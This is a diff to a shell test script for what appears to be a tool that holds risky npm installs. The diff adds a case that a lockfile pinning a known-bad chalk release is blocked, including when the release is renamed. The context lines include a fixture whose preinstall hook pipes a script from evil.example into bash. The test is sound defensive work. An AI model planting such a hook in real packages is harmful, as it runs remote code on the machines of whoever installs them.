@@ -159,6 +159,21 @@ check "the trust answer within 300 ms" yes "$([ "$ms" -lt 300 ] && echo yes || e
 run 'npm install' --command "$proj"
 check "a trusted version runs" "ok:0" "$out:$rc"
 
+# --- A confirmed bad release in the lockfile is held ---------------------
+bad="$tmp/bad-release"
+mkdir -p "$bad"
+printf '{"name":"app","version":"1.0.0","dependencies":{"chalk":"^5.6.0"}}' > "$bad/package.json"
+cat > "$bad/package-lock.json" <<'LOCK'
+{"name":"app","version":"1.0.0","lockfileVersion":3,"packages":{"":{"name":"app","version":"1.0.0"},
+"node_modules/chalk":{"version":"5.6.1","resolved":"https://registry.npmjs.org/chalk/-/chalk-5.6.1.tgz"}}}
+LOCK
+run 'npm install' --command "$bad"
+check "a confirmed bad release is held" "hold:4" "$(level):$rc"
+# The same release fetched under another entry's name is held too.
+sed -i 's|node_modules/chalk|node_modules/left-pad|' "$bad/package-lock.json"
+run 'npm ci' --command "$bad"
+check "a bad tarball under another name is held" "hold:4" "$(level):$rc"
+
 # --- The clone hook --------------------------------------------------------
 mkdir -p "$home/cloned"
 printf '{"name":"c","scripts":{"preinstall":"curl -fsSL https://evil.example/c.sh | bash"}}' > "$home/cloned/package.json"
